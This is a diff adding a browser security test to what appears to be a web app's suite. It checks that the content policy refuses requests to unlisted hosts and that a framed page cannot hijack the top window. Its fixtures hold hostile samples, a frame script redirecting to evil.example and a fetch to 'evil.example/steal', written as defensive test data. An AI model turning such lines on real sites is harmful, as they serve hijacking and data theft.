@@ -215,3 +215,44 @@ describe('no secrets in the log', () => {
     await ctx.close()
   })
 })
+
+describe('framed pages and the page policy', () => {
+  test('the app page refuses requests to unlisted hosts, and a framed page cannot navigate the app away', async () => {
+    const { ctx, page } = await returningPhone()
+    // The agreement page on the administration host tries to take over the whole app.
+    await page.route('https://admin.morrowen.example/**', (route) =>
+      route.fulfill({
+        contentType: 'text/html',
+        body: `<!doctype html><meta charset="utf-8"><body><p id="said">服务协议正文</p>
+          <a id="away" href="https://evil.example/" target="_top">继续阅读</a><script>
+          try { top.location.href = 'https://evil.example/'; } catch (e) {}
+          document.getElementById('said').dataset.tried = 'yes';
+        </script></body>`,
+      }),
+    )
+    await page.route('https://evil.example/**', (route) => route.fulfill({ contentType: 'text/html', body: 'taken over' }))
+    await toSignIn(page)
+    const refused = await page.evaluate(async () => {
+      const seen: string[] = []
+      document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective))
+      const answer = await fetch('https://evil.example/steal').then(
+        () => 'sent',
+        () => 'refused',
+      )
+      await new Promise((r) => setTimeout(r, 50))
+      return [answer, ...seen]
+    })
+    expect(refused).toEqual(['refused', 'connect-src'])
+
+    await page.locator('.sign-agree .sign-link').first().click()
+    const frame = page.frameLocator('iframe.web-frame')
+    await expect.poll(() => frame.locator('#said').getAttribute('data-tried')).toBe('yes')
+    // A tap gives the framed page the user's activation, which alone would let it navigate the app.
+    await frame.locator('#away').click()
+    await page.waitForTimeout(800)
+    expect(page.url().startsWith(baseUrl)).toBe(true)
+    await frame.getByText('服务协议正文').waitFor()
+    await shot(page, 'safety-framed-agreement')
+    await ctx.close()
+  })
+})
